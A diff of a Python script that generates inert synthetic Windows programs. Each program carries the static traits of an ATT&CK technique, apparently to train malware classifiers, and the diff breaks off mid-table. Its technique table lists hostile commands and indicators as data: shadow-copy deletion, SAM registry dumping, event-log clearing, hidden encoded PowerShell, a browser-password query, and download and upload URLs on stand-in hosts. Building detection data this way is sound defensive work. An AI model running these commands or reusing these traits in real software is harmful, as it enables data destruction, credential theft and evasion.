@@ -1,23 +1,25 @@
 #!/usr/bin/python3
 """Generates the synthetic corpora: harmless mingw-built programs.
 
-With --kind malicious (the default), programs that carry the static traits
-models learn from malware, in six families.
+With --kind malicious (the default), one family per attacker technique
+(TECHNIQUES), each build taking one of the technique's function sets and
+reaching it imported, looked up at run time by name, by an encoded name, or a
+mix of those.
 
-No sample does anything harmful: the suspicious calls sit behind a condition
-that is never true, and no sample is ever run. What they share with malware
-is only what a static model sees: imports of process-injection and
-anti-debugging functions, writable-and-executable sections, packed or
-encrypted high-entropy payloads, encrypted overlays, invalid timestamps,
-missing version information.
+No sample does anything harmful: the technique's code sits behind a condition
+that is never true, no sample is ever run, addresses are documentation ranges
+and names, and "packed" payloads are random bytes. What they share with
+malware is only what a static model sees.
 
 With --kind benign, ordinary programs built by the same tool chain with the
 same build settings (console tools, windowed programs, background workers,
 file utilities, network clients, installers with a plain data overlay,
-plug-in DLLs) without those traits, so that the tool chain cannot stand in
-for "malicious". Samples of both kinds also make a few ordinary calls (some
-of which malware is known for), so that no single import can. Their variants are links of one compile with
-other link settings.
+plug-in DLLs), and programs that use the same powerful functions for ordinary
+reasons (updaters, backup tools that encrypt, remote support, screen
+recorders, system utilities that read other processes, self-registering
+services), so that neither the tool chain nor an import list alone can stand
+in for "malicious". Benign variants are links of one compile with other link
+settings; malicious-like variants are one link with other post-build traits.
 
     make_samples.py OUT_DIR [--kind malicious|benign] [--per-family N] [--variants V]
                     [--seed S] [--jobs J]
@@ -37,102 +39,411 @@ import sys
 import tempfile
 import zlib
 
-FAMILIES = {
-    "injector": {
-        "libs": [],
-        "calls": [
-            "p = OpenProcess(PROCESS_ALL_ACCESS, FALSE, (DWORD)argc);",
-            "m = VirtualAllocEx(p, NULL, 4096, MEM_COMMIT | MEM_RESERVE, PAGE_EXECUTE_READWRITE);",
-            "WriteProcessMemory(p, m, argv, 16, &w);",
-            "CreateRemoteThread(p, NULL, 0, (LPTHREAD_START_ROUTINE)m, NULL, 0, NULL);",
-            "QueueUserAPC((PAPCFUNC)m, GetCurrentThread(), 0);",
-            "t = OpenThread(THREAD_ALL_ACCESS, FALSE, 0); SuspendThread(t); ResumeThread(t);",
-            "GetThreadContext(GetCurrentThread(), &c); SetThreadContext(GetCurrentThread(), &c);",
-            "ReadProcessMemory(p, m, buf, 16, NULL);",
-            "VirtualProtectEx(p, m, 16, PAGE_EXECUTE_READ, &old);",
-            "s = CreateToolhelp32Snapshot(TH32CS_SNAPPROCESS, 0); Process32First(s, &e); Process32Next(s, &e);",
-        ],
-        "strings": ["NtUnmapViewOfSection", "ZwWriteVirtualMemory", "RtlCreateUserThread",
-                    "explorer.exe", "svchost.exe", "NtQueueApcThread", "LdrLoadDll"],
+# Attacker techniques, named after the public ATT&CK matrix for Windows (names
+# and IDs only). Each has one or more sets of functions ("impls": the same
+# technique through other helper libraries); a build takes one set and
+# reaches it one of several ways (imported, looked up at run time by name,
+# looked up by a lightly encoded name). A leading "*" marks a function that
+# is only ever looked up at run time (undocumented or missing from the
+# import libraries). All addresses are documentation ranges or .test names.
+TECHNIQUES = {
+    "T1055.001-dll-injection": {
+        "tactic": "privilege escalation", "name": "Process Injection: DLL Injection",
+        "impls": [["kernel32!OpenProcess", "kernel32!VirtualAllocEx", "kernel32!WriteProcessMemory",
+                   "kernel32!CreateRemoteThread", "kernel32!LoadLibraryA", "kernel32!GetProcAddress"],
+                  ["kernel32!OpenProcess", "kernel32!VirtualAllocEx", "kernel32!WriteProcessMemory",
+                   "*ntdll!NtCreateThreadEx", "*ntdll!RtlCreateUserThread"]],
+        "strings": ["explorer.exe", "inject.dll", "LoadLibraryA"],
     },
-    "antidebug": {
-        "libs": [],
-        "calls": [
-            "if (IsDebuggerPresent()) ExitProcess(1);",
-            "CheckRemoteDebuggerPresent(GetCurrentProcess(), &r);",
-            "OutputDebugStringA(\"x\");",
-            "dw = GetTickCount(); Sleep(10); if (GetTickCount() - dw > 1000) ExitProcess(2);",
-            "LARGE_INTEGER q; QueryPerformanceCounter(&q);",
-            "SetUnhandledExceptionFilter(NULL);",
-            "mod = GetModuleHandleA(\"ntdll.dll\"); fp = GetProcAddress(mod, \"NtQueryInformationProcess\");",
-            "CloseHandle((HANDLE)(ULONG_PTR)0x1234);",
-            "GetSystemInfo(&si);",
-            "FindWindowA(\"OLLYDBG\", NULL);",
-        ],
-        "strings": ["NtQueryInformationProcess", "NtSetInformationThread", "ProcessDebugPort",
-                    "x64dbg", "ollydbg.exe", "idaq.exe", "wireshark.exe", "procmon.exe",
-                    "VBoxService.exe", "vmtoolsd.exe", "SbieDll.dll"],
+    "T1055.004-apc-injection": {
+        "tactic": "defence evasion", "name": "Process Injection: Asynchronous Procedure Call",
+        "impls": [["kernel32!OpenThread", "kernel32!QueueUserAPC", "kernel32!VirtualAllocEx",
+                   "kernel32!WriteProcessMemory", "kernel32!SuspendThread", "kernel32!ResumeThread",
+                   "kernel32!Thread32First", "kernel32!Thread32Next", "kernel32!CreateToolhelp32Snapshot"],
+                  ["kernel32!OpenProcess", "*ntdll!NtQueueApcThread", "*ntdll!NtAllocateVirtualMemory",
+                   "*ntdll!NtWriteVirtualMemory", "*ntdll!NtTestAlert"]],
+        "strings": ["svchost.exe", "NtQueueApcThread"],
     },
-    "packer": {
-        "libs": [],
-        "calls": [
-            "VirtualProtect(buf, 16, PAGE_EXECUTE_READWRITE, &old);",
-            "m = VirtualAlloc(NULL, 65536, MEM_COMMIT, PAGE_EXECUTE_READWRITE);",
-            "mod = LoadLibraryA(\"kernel32.dll\"); fp = GetProcAddress(mod, \"VirtualAlloc\");",
-            "FlushInstructionCache(GetCurrentProcess(), buf, 16);",
-            "GetModuleHandleA(NULL);",
-        ],
-        "strings": ["kernel32.dll", "VirtualAlloc", "LoadLibraryA", "GetProcAddress"],
-        "payload": True,
+    "T1055.012-process-hollowing": {
+        "tactic": "defence evasion", "name": "Process Injection: Process Hollowing",
+        "impls": [["kernel32!CreateProcessA", "kernel32!GetThreadContext", "kernel32!SetThreadContext",
+                   "kernel32!ReadProcessMemory", "kernel32!WriteProcessMemory", "kernel32!VirtualAllocEx",
+                   "kernel32!ResumeThread", "*ntdll!NtUnmapViewOfSection"],
+                  ["kernel32!CreateProcessW", "kernel32!Wow64GetThreadContext", "kernel32!Wow64SetThreadContext",
+                   "*ntdll!ZwUnmapViewOfSection", "*ntdll!NtWriteVirtualMemory", "*ntdll!NtResumeThread"]],
+        "strings": ["C:\\Windows\\System32\\svchost.exe", "NtUnmapViewOfSection"],
+        "payload": 0.5,
     },
-    "dropper": {
-        "libs": ["-lurlmon", "-lshell32"],
-        "calls": [
-            "URLDownloadToFileA(NULL, \"http://192.0.2.1/a.bin\", \"a.exe\", 0, NULL);",
-            "WinExec(\"a.exe\", SW_HIDE);",
-            "ShellExecuteA(NULL, \"open\", \"a.exe\", NULL, NULL, SW_HIDE);",
-            "GetTempPathA(MAX_PATH, tmp);",
-            "h = CreateFileA(\"a.exe\", GENERIC_WRITE, 0, NULL, CREATE_ALWAYS, FILE_ATTRIBUTE_HIDDEN, NULL); WriteFile(h, buf, 16, &dw, NULL);",
-            "CopyFileA(argv[0], \"b.exe\", FALSE);",
-            "SetFileAttributesA(\"a.exe\", FILE_ATTRIBUTE_HIDDEN | FILE_ATTRIBUTE_SYSTEM);",
-            "GetModuleFileNameA(NULL, tmp2, MAX_PATH);",
-        ],
-        "strings": ["\\\\AppData\\\\Roaming\\\\svchost.exe", "http://192.0.2.1/payload.bin",
-                    "Mozilla/4.0 (compatible; MSIE 6.0)", "cmd.exe /c start", "%TEMP%\\\\upd.exe"],
-        "overlay": True,
+    "T1055.003-thread-hijacking": {
+        "tactic": "defence evasion", "name": "Process Injection: Thread Execution Hijacking",
+        "impls": [["kernel32!OpenThread", "kernel32!SuspendThread", "kernel32!GetThreadContext",
+                   "kernel32!SetThreadContext", "kernel32!ResumeThread", "kernel32!VirtualAllocEx",
+                   "kernel32!WriteProcessMemory", "kernel32!VirtualProtectEx"]],
+        "strings": ["notepad.exe"],
     },
-    "ransom": {
-        "libs": ["-ladvapi32", "-lshell32"],
-        "calls": [
-            "f = FindFirstFileA(\"*.*\", &fd); FindNextFileA(f, &fd); FindClose(f);",
-            "CryptAcquireContextA(&prov, NULL, NULL, PROV_RSA_AES, CRYPT_VERIFYCONTEXT);",
-            "CryptGenKey(prov, CALG_AES_256, CRYPT_EXPORTABLE, &key); dw = 16; CryptEncrypt(key, 0, TRUE, 0, (BYTE*)buf, &dw, 32);",
-            "MoveFileExA(\"a.doc\", \"a.doc.locked\", MOVEFILE_REPLACE_EXISTING);",
-            "GetLogicalDrives();",
-            "GetDriveTypeA(\"C:\\\\\");",
-            "ShellExecuteA(NULL, \"open\", \"vssadmin.exe\", \"delete shadows /all /quiet\", NULL, SW_HIDE);",
-            "DeleteFileA(\"a.doc\");",
-        ],
+    "T1620-reflective-loading": {
+        "tactic": "defence evasion", "name": "Reflective Code Loading",
+        "impls": [["kernel32!VirtualAlloc", "kernel32!VirtualProtect", "kernel32!LoadLibraryA",
+                   "kernel32!GetProcAddress", "kernel32!FlushInstructionCache"],
+                  ["*ntdll!LdrLoadDll", "*ntdll!LdrGetProcedureAddress", "*ntdll!NtAllocateVirtualMemory",
+                   "*ntdll!NtProtectVirtualMemory"]],
+        "strings": ["ReflectiveLoader", "kernel32.dll"],
+        "payload": 0.6, "wx": 0.6,
+    },
+    "T1027.002-software-packing": {
+        "tactic": "defence evasion", "name": "Obfuscated Files or Information: Software Packing",
+        "impls": [["kernel32!VirtualAlloc", "kernel32!VirtualProtect", "kernel32!LoadLibraryA",
+                   "kernel32!GetProcAddress"], ["kernel32!GetModuleHandleA", "kernel32!VirtualProtect"]],
+        "strings": ["kernel32.dll", "VirtualAlloc"],
+        "payload": 1.0, "wx": 1.0,
+    },
+    "T1140-deobfuscate": {
+        "tactic": "defence evasion", "name": "Deobfuscate/Decode Files or Information",
+        "impls": [["crypt32!CryptStringToBinaryA", "advapi32!CryptAcquireContextA", "advapi32!CryptDecrypt",
+                   "advapi32!CryptImportKey", "kernel32!VirtualAlloc"],
+                  ["*ntdll!RtlDecompressBuffer", "kernel32!VirtualAlloc", "kernel32!CreateFileA",
+                   "kernel32!WriteFile"]],
+        "strings": ["-----BEGIN-----", "stage2"],
+        "overlay": 0.7,
+    },
+    "T1622-debugger-evasion": {
+        "tactic": "defence evasion", "name": "Debugger Evasion",
+        "impls": [["kernel32!IsDebuggerPresent", "kernel32!CheckRemoteDebuggerPresent",
+                   "kernel32!OutputDebugStringA", "*ntdll!NtQueryInformationProcess",
+                   "*ntdll!NtSetInformationThread", "user32!FindWindowA"],
+                  ["kernel32!CheckRemoteDebuggerPresent", "kernel32!GetThreadContext",
+                   "kernel32!AddVectoredExceptionHandler", "*ntdll!NtClose"]],
+        "strings": ["OLLYDBG", "x64dbg", "ProcessDebugPort", "WinDbgFrameClass"],
+    },
+    "T1497.001-sandbox-checks": {
+        "tactic": "defence evasion", "name": "Virtualization/Sandbox Evasion: System Checks",
+        "impls": [["kernel32!GetSystemFirmwareTable", "kernel32!GlobalMemoryStatusEx",
+                   "kernel32!GetDiskFreeSpaceExA", "iphlpapi!GetAdaptersInfo", "advapi32!RegOpenKeyExA",
+                   "kernel32!GetModuleHandleA"],
+                  ["user32!GetCursorPos", "user32!GetLastInputInfo", "kernel32!GetTickCount64",
+                   "kernel32!GetSystemInfo", "setupapi!SetupDiGetClassDevsA"]],
+        "strings": ["VBOX", "VMware", "SbieDll.dll", "QEMU", "HARDWARE\\ACPI\\DSDT\\VBOX__"],
+    },
+    "T1562.001-impair-defenses": {
+        "tactic": "defence evasion", "name": "Impair Defenses: Disable or Modify Tools",
+        "impls": [["advapi32!OpenSCManagerA", "advapi32!OpenServiceA", "advapi32!ControlService",
+                   "advapi32!ChangeServiceConfigA", "advapi32!RegSetValueExA", "advapi32!RegCreateKeyExA"],
+                  ["kernel32!GetModuleHandleA", "kernel32!GetProcAddress", "kernel32!VirtualProtect",
+                   "*ntdll!EtwEventWrite", "*amsi!AmsiScanBuffer"]],
+        "strings": ["DisableAntiSpyware", "DisableRealtimeMonitoring", "amsi.dll", "EtwEventWrite"],
+    },
+    "T1070.001-clear-event-logs": {
+        "tactic": "defence evasion", "name": "Indicator Removal: Clear Windows Event Logs",
+        "impls": [["advapi32!OpenEventLogA", "advapi32!ClearEventLogA", "advapi32!CloseEventLog"],
+                  ["wevtapi!EvtClearLog", "wevtapi!EvtOpenChannelEnum", "wevtapi!EvtNextChannelPath"]],
+        "strings": ["Security", "System", "wevtutil cl Security"],
+    },
+    "T1070.004-file-deletion": {
+        "tactic": "defence evasion", "name": "Indicator Removal: File Deletion",
+        "impls": [["kernel32!MoveFileExA", "kernel32!DeleteFileA", "kernel32!GetModuleFileNameA",
+                   "kernel32!CreateProcessA"],
+                  ["kernel32!SetFileInformationByHandle", "kernel32!CreateFileW", "kernel32!GetModuleFileNameW"]],
+        "strings": ["cmd.exe /c ping 127.0.0.1 -n 3 > nul & del /f /q", ":$DATA"],
+    },
+    "T1547.001-run-keys": {
+        "tactic": "persistence", "name": "Boot or Logon Autostart Execution: Registry Run Keys",
+        "impls": [["advapi32!RegCreateKeyExA", "advapi32!RegSetValueExA", "advapi32!RegCloseKey",
+                   "kernel32!GetModuleFileNameA", "kernel32!CopyFileA"],
+                  ["shlwapi!SHSetValueA", "kernel32!GetModuleFileNameA", "kernel32!CopyFileA",
+                   "kernel32!SetFileAttributesA"],
+                  ["advapi32!RegSetKeyValueW", "shell32!SHGetFolderPathW", "kernel32!CopyFileW"]],
+        "strings": ["Software\\Microsoft\\Windows\\CurrentVersion\\Run", "WindowsUpdate", "svchost.exe"],
+    },
+    "T1543.003-windows-service": {
+        "tactic": "persistence", "name": "Create or Modify System Process: Windows Service",
+        "impls": [["advapi32!OpenSCManagerA", "advapi32!CreateServiceA", "advapi32!StartServiceA",
+                   "advapi32!ChangeServiceConfig2A", "advapi32!CloseServiceHandle"],
+                  ["advapi32!RegCreateKeyExA", "advapi32!RegSetValueExA", "*ntdll!NtLoadDriver"]],
+        "strings": ["SYSTEM\\CurrentControlSet\\Services", "%SystemRoot%\\System32\\drivers\\x.sys"],
+    },
+    "T1053.005-scheduled-task": {
+        "tactic": "execution", "name": "Scheduled Task/Job: Scheduled Task",
+        "impls": [["ole32!CoInitializeEx", "ole32!CoCreateInstance", "oleaut32!SysAllocString",
+                   "oleaut32!VariantInit", "ole32!CoInitializeSecurity"],
+                  ["kernel32!CreateProcessA", "kernel32!WaitForSingleObject"],
+                  ["*netapi32!NetScheduleJobAdd", "kernel32!CreateProcessA"]],
+        "strings": ["schtasks /create /sc onlogon /tn Updater /tr", "Schedule.Service"],
+    },
+    "T1546.003-wmi-subscription": {
+        "tactic": "persistence", "name": "Event Triggered Execution: WMI Event Subscription",
+        "impls": [["ole32!CoInitializeEx", "ole32!CoCreateInstance", "ole32!CoSetProxyBlanket",
+                   "ole32!CoInitializeSecurity", "oleaut32!SysAllocString", "oleaut32!SysFreeString"]],
+        "strings": ["__EventFilter", "CommandLineEventConsumer", "ROOT\\subscription",
+                    "SELECT * FROM __InstanceModificationEvent"],
+    },
+    "T1134-token-manipulation": {
+        "tactic": "privilege escalation", "name": "Access Token Manipulation",
+        "impls": [["advapi32!OpenProcessToken", "advapi32!LookupPrivilegeValueA",
+                   "advapi32!AdjustTokenPrivileges", "advapi32!DuplicateTokenEx",
+                   "advapi32!ImpersonateLoggedOnUser", "advapi32!CreateProcessWithTokenW"],
+                  ["advapi32!OpenProcessToken", "advapi32!DuplicateToken", "advapi32!SetThreadToken",
+                   "advapi32!CreateProcessAsUserA", "kernel32!OpenProcess"]],
+        "strings": ["SeDebugPrivilege", "SeImpersonatePrivilege", "winlogon.exe"],
+    },
+    "T1548.002-bypass-uac": {
+        "tactic": "privilege escalation", "name": "Abuse Elevation Control Mechanism: Bypass UAC",
+        "impls": [["shell32!ShellExecuteExA", "advapi32!RegCreateKeyExA", "advapi32!RegSetValueExA",
+                   "advapi32!RegDeleteKeyA"],
+                  ["ole32!CoGetObject", "ole32!CoInitialize", "shell32!ShellExecuteW"]],
+        "strings": ["Software\\Classes\\ms-settings\\Shell\\Open\\command", "DelegateExecute",
+                    "fodhelper.exe", "Elevation:Administrator!new:"],
+    },
+    "T1003.001-lsass-memory": {
+        "tactic": "credential access", "name": "OS Credential Dumping: LSASS Memory",
+        "impls": [["dbghelp!MiniDumpWriteDump", "kernel32!OpenProcess", "kernel32!CreateToolhelp32Snapshot",
+                   "kernel32!Process32FirstW", "kernel32!Process32NextW", "advapi32!AdjustTokenPrivileges"],
+                  ["*dbgcore!MiniDumpWriteDump", "*comsvcs!MiniDumpW", "kernel32!OpenProcess",
+                   "advapi32!LookupPrivilegeValueW"]],
+        "strings": ["lsass.exe", "SeDebugPrivilege", "lsass.dmp"],
+    },
+    "T1003.002-sam": {
+        "tactic": "credential access", "name": "OS Credential Dumping: Security Account Manager",
+        "impls": [["advapi32!RegOpenKeyExA", "advapi32!RegSaveKeyExA", "advapi32!AdjustTokenPrivileges",
+                   "advapi32!LookupPrivilegeValueA"],
+                  ["advapi32!RegOpenKeyExW", "advapi32!RegQueryInfoKeyW", "advapi32!RegEnumKeyExW"]],
+        "strings": ["SAM\\SAM\\Domains\\Account\\Users", "SYSTEM", "SeBackupPrivilege", "reg save HKLM\\SAM"],
+    },
+    "T1555.003-browser-credentials": {
+        "tactic": "credential access", "name": "Credentials from Password Stores: Web Browsers",
+        "impls": [["crypt32!CryptUnprotectData", "kernel32!CopyFileA", "kernel32!FindFirstFileA",
+                   "shell32!SHGetFolderPathA"],
+                  ["*bcrypt!BCryptDecrypt", "*bcrypt!BCryptOpenAlgorithmProvider", "crypt32!CryptUnprotectData",
+                   "kernel32!ExpandEnvironmentStringsA"]],
+        "strings": ["\\Google\\Chrome\\User Data\\Default\\Login Data", "Local State", "encrypted_key",
+                    "logins.json", "SELECT origin_url, username_value, password_value FROM logins"],
+    },
+    "T1056.001-keylogging": {
+        "tactic": "collection", "name": "Input Capture: Keylogging",
+        "impls": [["user32!SetWindowsHookExA", "user32!CallNextHookEx", "user32!GetKeyboardState",
+                   "user32!ToAscii", "user32!GetForegroundWindow", "user32!GetWindowTextA"],
+                  ["user32!GetAsyncKeyState", "user32!GetKeyState", "user32!MapVirtualKeyA"],
+                  ["user32!RegisterRawInputDevices", "user32!GetRawInputData", "user32!GetKeyNameTextA"]],
+        "strings": ["[ENTER]", "[BACKSPACE]", "keys.log"],
+    },
+    "T1113-screen-capture": {
+        "tactic": "collection", "name": "Screen Capture",
+        "impls": [["user32!GetDC", "user32!GetDesktopWindow", "gdi32!CreateCompatibleDC",
+                   "gdi32!CreateCompatibleBitmap", "gdi32!BitBlt", "gdi32!GetDIBits"],
+                  ["user32!PrintWindow", "user32!GetWindowDC", "gdi32!StretchBlt", "gdi32!SelectObject"]],
+        "strings": ["scr_%u.bmp", "http://203.0.113.9/upload"],
+    },
+    "T1115-clipboard-data": {
+        "tactic": "collection", "name": "Clipboard Data",
+        "impls": [["user32!OpenClipboard", "user32!GetClipboardData", "user32!SetClipboardData",
+                   "user32!EmptyClipboard", "user32!AddClipboardFormatListener"]],
+        "strings": ["bc1qexampleexampleexampleexample", "0x000000000000000000000000000000000000dEaD"],
+    },
+    "T1123-audio-capture": {
+        "tactic": "collection", "name": "Audio Capture",
+        "impls": [["winmm!waveInOpen", "winmm!waveInStart", "winmm!waveInAddBuffer", "winmm!waveInPrepareHeader"],
+                  ["winmm!mciSendStringA"]],
+        "strings": ["open new Type waveaudio Alias rec", "record rec", "rec.wav"],
+    },
+    "T1057-process-discovery": {
+        "tactic": "discovery", "name": "Process Discovery",
+        "impls": [["kernel32!CreateToolhelp32Snapshot", "kernel32!Process32First", "kernel32!Process32Next",
+                   "kernel32!TerminateProcess", "kernel32!OpenProcess"],
+                  ["psapi!EnumProcesses", "psapi!GetModuleBaseNameA", "*ntdll!NtQuerySystemInformation"]],
+        "strings": ["MsMpEng.exe", "avp.exe", "ekrn.exe", "wireshark.exe", "procmon.exe"],
+    },
+    "T1082-system-information": {
+        "tactic": "discovery", "name": "System Information Discovery",
+        "impls": [["kernel32!GetComputerNameA", "kernel32!GetVersionExA", "kernel32!GetNativeSystemInfo",
+                   "advapi32!GetUserNameA", "kernel32!GetLogicalDrives", "kernel32!GetVolumeInformationA"],
+                  ["netapi32!NetWkstaGetInfo", "*ntdll!RtlGetVersion", "kernel32!GetSystemDefaultLangID"]],
+        "strings": ["id=%08x&os=%u.%u&user=%s&host=%s", "http://192.0.2.44/report"],
+    },
+    "T1016-network-configuration": {
+        "tactic": "discovery", "name": "System Network Configuration Discovery",
+        "impls": [["iphlpapi!GetAdaptersAddresses", "iphlpapi!GetIpNetTable", "iphlpapi!GetExtendedTcpTable",
+                   "ws2_32!gethostname"],
+                  ["iphlpapi!GetNetworkParams", "iphlpapi!GetAdaptersInfo", "ws2_32!inet_ntoa"]],
+        "strings": ["ipconfig /all", "arp -a"],
+    },
+    "T1087-account-discovery": {
+        "tactic": "discovery", "name": "Account Discovery / Permission Groups Discovery",
+        "impls": [["netapi32!NetUserEnum", "netapi32!NetLocalGroupGetMembers", "netapi32!NetGroupGetUsers",
+                   "netapi32!NetApiBufferFree"],
+                  ["netapi32!NetShareEnum", "netapi32!NetSessionEnum", "netapi32!NetServerEnum"]],
+        "strings": ["Domain Admins", "Administrators", "net user /domain"],
+    },
+    "T1021.002-admin-shares": {
+        "tactic": "lateral movement", "name": "Remote Services: SMB/Windows Admin Shares",
+        "impls": [["mpr!WNetAddConnection2A", "kernel32!CopyFileA", "advapi32!OpenSCManagerA",
+                   "advapi32!CreateServiceA", "advapi32!StartServiceA"],
+                  ["mpr!WNetEnumResourceA", "mpr!WNetOpenEnumA", "netapi32!NetShareEnum"]],
+        "strings": ["\\\\host.test\\ADMIN$", "\\\\198.51.100.20\\C$", "PSEXESVC"],
+    },
+    "T1059.003-command-shell": {
+        "tactic": "execution", "name": "Command and Scripting Interpreter: Windows Command Shell",
+        "impls": [["kernel32!CreatePipe", "kernel32!CreateProcessA", "kernel32!PeekNamedPipe",
+                   "kernel32!ReadFile", "ws2_32!WSASocketA", "ws2_32!connect"],
+                  ["kernel32!WinExec", "shell32!ShellExecuteA"]],
+        "strings": ["cmd.exe", "powershell.exe -nop -w hidden -enc", "198.51.100.7"],
+    },
+    "T1071.001-web-c2": {
+        "tactic": "command and control", "name": "Application Layer Protocol: Web Protocols",
+        "impls": [["wininet!InternetOpenA", "wininet!InternetConnectA", "wininet!HttpOpenRequestA",
+                   "wininet!HttpSendRequestA", "wininet!InternetReadFile"],
+                  ["winhttp!WinHttpOpen", "winhttp!WinHttpConnect", "winhttp!WinHttpOpenRequest",
+                   "winhttp!WinHttpSendRequest", "winhttp!WinHttpReceiveResponse", "winhttp!WinHttpReadData"],
+                  ["ws2_32!WSAStartup", "ws2_32!socket", "ws2_32!connect", "ws2_32!send", "ws2_32!recv",
+                   "ws2_32!inet_addr"]],
+        "strings": ["http://198.51.100.7/gate.php", "/beacon?id=%s", "Mozilla/4.0 (compatible; MSIE 6.0)",
+                    "c2.example.test"],
+    },
+    "T1095-non-application-protocol": {
+        "tactic": "command and control", "name": "Non-Application Layer Protocol",
+        "impls": [["iphlpapi!IcmpCreateFile", "iphlpapi!IcmpSendEcho", "iphlpapi!IcmpCloseHandle"],
+                  ["ws2_32!WSAStartup", "ws2_32!WSASocketA", "ws2_32!sendto", "ws2_32!recvfrom"]],
+        "strings": ["203.0.113.5"],
+    },
+    "T1573-encrypted-channel": {
+        "tactic": "command and control", "name": "Encrypted Channel",
+        "impls": [["secur32!AcquireCredentialsHandleA", "secur32!InitializeSecurityContextA",
+                   "secur32!EncryptMessage", "secur32!DecryptMessage", "ws2_32!connect"],
+                  ["advapi32!CryptAcquireContextA", "advapi32!CryptImportKey", "advapi32!CryptEncrypt",
+                   "advapi32!CryptDecrypt", "ws2_32!send", "ws2_32!recv"]],
+        "strings": ["203.0.113.77:443", "beacon"],
+    },
+    "T1105-ingress-tool-transfer": {
+        "tactic": "command and control", "name": "Ingress Tool Transfer",
+        "impls": [["urlmon!URLDownloadToFileA", "kernel32!WinExec", "kernel32!GetTempPathA"],
+                  ["wininet!InternetOpenA", "wininet!InternetOpenUrlA", "wininet!InternetReadFile",
+                   "kernel32!CreateFileA", "kernel32!WriteFile", "shell32!ShellExecuteA"],
+                  ["winhttp!WinHttpOpen", "winhttp!WinHttpConnect", "winhttp!WinHttpReadData",
+                   "kernel32!CreateProcessA"]],
+        "strings": ["http://192.0.2.1/a.bin", "%TEMP%\\upd.exe", "bitsadmin /transfer j"],
+        "overlay": 0.6,
+    },
+    "T1041-exfiltration-c2": {
+        "tactic": "exfiltration", "name": "Exfiltration Over C2 Channel",
+        "impls": [["kernel32!FindFirstFileW", "kernel32!FindNextFileW", "kernel32!ReadFile",
+                   "crypt32!CryptBinaryToStringA", "wininet!HttpSendRequestA", "wininet!InternetConnectA"],
+                  ["kernel32!FindFirstFileW", "winhttp!WinHttpOpen", "winhttp!WinHttpSendRequest",
+                   "winhttp!WinHttpWriteData"]],
+        "strings": ["*.docx", "*.xlsx", "*.pdf", "POST /upload HTTP/1.1", "files.example.test"],
+    },
+    "T1486-data-encrypted": {
+        "tactic": "impact", "name": "Data Encrypted for Impact",
+        "impls": [["advapi32!CryptAcquireContextA", "advapi32!CryptGenKey", "advapi32!CryptEncrypt",
+                   "advapi32!CryptImportKey", "kernel32!FindFirstFileW", "kernel32!MoveFileExW",
+                   "kernel32!GetLogicalDrives"],
+                  ["bcrypt!BCryptOpenAlgorithmProvider", "bcrypt!BCryptGenerateSymmetricKey",
+                   "bcrypt!BCryptEncrypt", "kernel32!FindFirstFileExW", "kernel32!GetDriveTypeW"]],
+        "strings": ["YOUR FILES HAVE BEEN ENCRYPTED", ".locked", "README_TO_DECRYPT.txt", "bitcoin"],
+    },
+    "T1490-inhibit-recovery": {
+        "tactic": "impact", "name": "Inhibit System Recovery",
+        "impls": [["shell32!ShellExecuteA", "kernel32!CreateProcessA", "kernel32!Wow64DisableWow64FsRedirection"],
+                  ["ole32!CoInitializeEx", "ole32!CoCreateInstance", "oleaut32!SysAllocString"]],
         "strings": ["vssadmin delete shadows /all /quiet", "wmic shadowcopy delete",
-                    "bcdedit /set {default} recoveryenabled no", "wbadmin delete catalog -quiet",
-                    "YOUR FILES HAVE BEEN ENCRYPTED", ".locked", "README_TO_DECRYPT.txt", "bitcoin"],
+                    "bcdedit /set {default} recoveryenabled no", "wbadmin delete catalog -quiet"],
     },
-    "spy": {
-        "libs": ["-luser32", "-lgdi32", "-ladvapi32"],
-        "calls": [
-            "SetWindowsHookExA(WH_KEYBOARD_LL, NULL, NULL, 0);",
-            "GetAsyncKeyState(VK_RETURN);",
-            "GetForegroundWindow(); GetWindowTextA(GetForegroundWindow(), tmp2, 64);",
-            "OpenClipboard(NULL); GetClipboardData(CF_TEXT); CloseClipboard();",
-            "dc = GetDC(NULL); mem = CreateCompatibleDC(dc); BitBlt(mem, 0, 0, 10, 10, dc, 0, 0, SRCCOPY);",
-            "RegOpenKeyExA(HKEY_CURRENT_USER, \"Software\\\\Microsoft\\\\Windows\\\\CurrentVersion\\\\Run\", 0, KEY_SET_VALUE, &k); RegSetValueExA(k, \"upd\", 0, REG_SZ, (BYTE*)\"x\", 2);",
-            "GetUserNameA(tmp2, &n2);",
-            "GetKeyboardState((PBYTE)buf);",
-        ],
-        "strings": ["Software\\\\Microsoft\\\\Windows\\\\CurrentVersion\\\\Run", "keylog.txt",
-                    "[ENTER]", "[BACKSPACE]", "passwords.txt", "Login Data", "wallet.dat"],
+    "T1489-service-stop": {
+        "tactic": "impact", "name": "Service Stop",
+        "impls": [["advapi32!OpenSCManagerA", "advapi32!EnumServicesStatusExA", "advapi32!OpenServiceA",
+                   "advapi32!ControlService", "kernel32!TerminateProcess"]],
+        "strings": ["MSSQLSERVER", "VeeamBackupSvc", "vss", "sql"],
+    },
+    "T1561.002-disk-wipe": {
+        "tactic": "impact", "name": "Disk Wipe: Disk Structure Wipe",
+        "impls": [["kernel32!CreateFileA", "kernel32!DeviceIoControl", "kernel32!WriteFile",
+                   "kernel32!SetFilePointerEx"],
+                  ["kernel32!CreateFileW", "kernel32!DeviceIoControl", "kernel32!FindFirstVolumeW"]],
+        "strings": ["\\\\.\\PhysicalDrive0", "\\\\.\\C:"],
+    },
+    "T1529-system-shutdown": {
+        "tactic": "impact", "name": "System Shutdown/Reboot",
+        "impls": [["user32!ExitWindowsEx", "advapi32!InitiateSystemShutdownExA", "advapi32!AdjustTokenPrivileges",
+                   "advapi32!OpenProcessToken"], ["*ntdll!NtRaiseHardError", "*ntdll!RtlAdjustPrivilege"]],
+        "strings": ["SeShutdownPrivilege"],
+    },
+    "T1574.002-dll-side-loading": {
+        "tactic": "persistence", "name": "Hijack Execution Flow: DLL Side-Loading",
+        "impls": [["kernel32!LoadLibraryA", "kernel32!GetProcAddress", "kernel32!GetSystemDirectoryA",
+                   "kernel32!CreateThread", "kernel32!VirtualProtect"]],
+        "strings": ["\\dinput8.dll", "DirectInput8Create", "XInputGetState"],
+        "dll": True, "exports": ["DirectInput8Create", "CreateDXGIFactory", "DWriteCreateFactory",
+                                 "XInputGetState", "XInputEnable"],
     },
 }
+
+# Ordinary programs that use the same powerful functions for ordinary reasons,
+# so that the import list alone cannot decide.
+BENIGN_TECHNIQUE_LIKE = {
+    "updater": {
+        "impls": [["wininet!InternetOpenA", "wininet!InternetOpenUrlA", "wininet!InternetReadFile",
+                   "kernel32!CreateFileA", "kernel32!WriteFile", "kernel32!CreateProcessA",
